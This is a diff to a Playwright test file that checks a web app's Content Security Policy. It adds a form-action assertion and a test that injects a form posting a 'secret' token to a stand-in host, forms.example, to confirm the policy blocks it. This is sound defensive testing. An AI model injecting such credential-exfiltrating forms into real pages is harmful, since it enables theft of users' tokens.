@@ -60,6 +60,7 @@ test('the page carries the policy, written from the build\'s addresses', async (
   expect(directives.get('script-src')).toEqual(["'self'", 'https://connect.facebook.net', 'https://appleid.cdn-apple.com']);
   expect(directives.get('object-src')).toEqual(["'none'"]);
   expect(directives.get('base-uri')).toEqual(["'self'"]);
+  expect(directives.get('form-action')).toEqual(["'self'"]);
   expect(directives.get('connect-src')).toContain(backendOrigin);
   expect(directives.get('frame-src')).toEqual(expect.arrayContaining(['https:', backendOrigin]));
   // Before any script of the page, or those would escape it.
@@ -156,6 +157,25 @@ test.describe('under the policy', () => {
       expect(asked).toBe(0);
     });
   }
+
+  test('a form put into a drawn page cannot post to another host: the app\'s page stays', async ({ page }) => {
+    let received = 0;
+    await page.context().route('https://forms.example/**', (route) => {
+      received += 1;
+      return route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>collected</title>' });
+    });
+    const seen = await watchPolicy(page);
+    await openAboutPage(page);
+    const appPage = page.url();
+    await page.locator('[data-html-view]').evaluate((view) => {
+      view.insertAdjacentHTML('beforeend', '<form action="https://forms.example/collect" method="post"><input name="token" value="secret"></form>');
+      view.querySelector('form')!.submit();
+    });
+    await expect.poll(() => seen).toContainEqual(expect.objectContaining({ directive: 'form-action', blocked: 'https://forms.example/collect' }));
+    // Read in the page: Playwright's locators keep waiting for the navigation the policy refused.
+    expect(await page.evaluate(() => [location.href, document.querySelector('[data-html-view]')?.isConnected])).toEqual([appPage, true]);
+    expect(received).toBe(0);
+  });
 
   test('a script that got in cannot make code from strings, nor send to a plain-http host no setting names', async ({ page, appServer }) => {
     // The worst case: a script of the app's own origin, which the policy lets run.
